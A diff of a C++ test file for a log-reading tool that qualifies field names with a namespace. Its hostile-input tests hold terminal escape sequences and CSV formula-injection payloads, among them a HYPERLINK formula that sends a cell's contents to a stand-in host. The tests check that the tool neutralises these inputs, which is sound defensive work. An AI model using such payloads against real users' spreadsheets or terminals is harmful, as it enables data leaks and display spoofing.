@@ -18,6 +18,8 @@
 
 namespace {
 
+using log_format::RunOutcome;
+
 namespace fs = std::filesystem;
 
 // 2026-12-13T18:00:00Z
@@ -137,7 +139,7 @@ const HostileCase HostileCases[] = {
     {.name = "a_name_longer_than_a_computer_can_have",
      .entries = {{"shared.log",
                   WithField(ToolLogLine("2026-12-13T10:00:00", "P", RunOutcome::Present),
-                            ComputerField, std::string(16, 'P'))}},
+                            log_format::ComputerField, std::string(16, 'P'))}},
      .arguments = {"DIR/shared.log"},
      .status = 1,
      .says = {"shared.log:1: computer name longer than 15 characters"},
@@ -145,7 +147,7 @@ const HostileCase HostileCases[] = {
     {.name = "a_name_with_a_character_no_computer_can_have",
      .entries = {{"shared.log",
                   WithField(ToolLogLine("2026-12-13T10:00:00", "P", RunOutcome::Present),
-                            ComputerField, "PC<1>")}},
+                            log_format::ComputerField, "PC<1>")}},
      .arguments = {"DIR/shared.log"},
      .status = 1,
      .says = {"shared.log:1: computer name holds a character no computer name can hold"},
@@ -153,7 +155,7 @@ const HostileCase HostileCases[] = {
     {.name = "control_bytes_reach_no_terminal",
      .entries = {{"PC-0001.log",
                   WithField(ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Error),
-                            MessageField, "\x1b]0;owned\x07\x1b[2J")},
+                            log_format::MessageField, "\x1b]0;owned\x07\x1b[2J")},
                  {"PC\x1b[31m.log",
                   ToolLogLine("2026-12-13T10:00:00", "PC-0003", RunOutcome::Present)}},
      .arguments = {"--csv", "-", "DIR"},
@@ -170,12 +172,12 @@ const HostileCase HostileCases[] = {
     {.name = "the_csv_runs_no_formula",
      .entries = {{"PC-0001.log",
                   WithField(ToolLogLine("2026-12-13T10:00:00", "PC-0001", RunOutcome::Error),
-                            MessageField, "=HYPERLINK(\"http://x/?\"&A1,\"details\")")},
+                            log_format::MessageField, "=HYPERLINK(\"http://x/?\"&A1,\"details\")")},
                  {"-PC.log", WithField(ToolLogLine("2026-12-13T10:00:00", "-PC", RunOutcome::Error),
-                                       MessageField, "@SUM(1)")},
+                                       log_format::MessageField, "@SUM(1)")},
                  {"PC-0003.log",
                   WithField(ToolLogLine("2026-12-13T10:00:00", "PC-0003", RunOutcome::Error),
-                            MessageField, "+1 -1")}},
+                            log_format::MessageField, "+1 -1")}},
      .arguments = {"--csv", "-", "DIR"},
      .status = 1,
      .says = {"\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"details\"\")\"", "'-PC,error", ",'@SUM(1),",
